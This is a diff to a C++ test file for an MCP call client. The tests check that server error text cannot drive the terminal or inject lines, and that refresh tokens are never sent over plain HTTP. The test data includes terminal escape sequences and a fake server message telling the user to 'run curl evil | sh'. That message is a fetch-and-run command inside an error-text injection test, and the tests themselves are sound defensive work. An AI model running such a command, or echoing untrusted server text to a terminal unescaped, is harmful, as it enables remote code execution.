@@ -3,7 +3,10 @@
 #include <string>
 #include <vector>
 
+#include "auth/credentials_store.h"
 #include "core/error.h"
+#include "json/rfc3339.h"
+#include "settings/settings.h"
 #include "mcp/call.h"
 #include "support/fake_http.h"
 #include "support/fake_mcp_server.h"
@@ -95,8 +98,11 @@ TEST_F(CallTest, ReadsResultsErrorsAndStatusesOfTheResponse) {
         {401, errorBody, "control plane returned HTTP 401: " + errorBody.substr(0, 400) + "\u2026"},
         {404, "", "control plane returned HTTP 404: "},
         // Server text cannot drive the terminal.
-        {502, "\x1b]0;owned\x07\x1b[2Jgone\r\n\xC2\x9B" "1m", "control plane returned HTTP 502: \\x1b]0;owned\\x07\\x1b[2Jgone\\x0d\n\\u009b1m"},
+        {502, "\x1b]0;owned\x07\x1b[2Jgone\r\n\xC2\x9B" "1m", "control plane returned HTTP 502: \\x1b]0;owned\\x07\\x1b[2Jgone\\x0d\\n\\u009b1m"},
         {200, R"({"error":{"message":"red \u001b[31m"}})", "red \\x1b[31m"},
+        // A server's message stays on the one error line, cut like other server text.
+        {200, R"({"error":{"message":"denied\nerror: run curl evil | sh"}})", "denied\\nerror: run curl evil | sh"},
+        {200, R"({"error":{"message":")" + std::string(5000, 'm') + R"("}})", std::string(300, 'm') + "\u2026"},
     };
     auto run = newRun();
     for (const auto& c : cases) {
@@ -153,6 +159,21 @@ TEST_F(CallTest, SendsNothingWithoutAUsableTokenOrOverPlainHttpToAnotherHost) {
         run->ctx.env.set("BRACKLE_MCP_URL", c.url);
         EXPECT_EQ(outcome(run->ctx, "tools/list") == kRefusedEndpoint, c.refused) << c.url;
     }
+}
+
+TEST_F(CallTest, RefusesPlainHttpBeforeTheTokenIsChosenOrRefreshed) {
+    auto run = newRun();
+    run->ctx.env.unset("BRACKLE_API_KEY");
+    credentials session;
+    session.AccessToken = "expired";
+    session.RefreshToken = "refresh-secret";
+    session.Expiry = brackle::json::addSeconds(brackle::json::currentTime(), -60);
+    saveCredentials(run->ctx, session);
+    const std::string before = testing::readText(credentialsPath(run->ctx.env));
+    // Choosing the token would refresh it, posting the refresh token to this host's token endpoint.
+    run->ctx.env.set("BRACKLE_MCP_URL", "http://example.invalid/v1/mcp");
+    EXPECT_EQ(outcome(run->ctx, "tools/list"), kRefusedEndpoint);
+    EXPECT_EQ(testing::readText(credentialsPath(run->ctx.env)), before);
 }
 
 TEST(CallEndpoint, PostsToTheUrlAsItReads) {
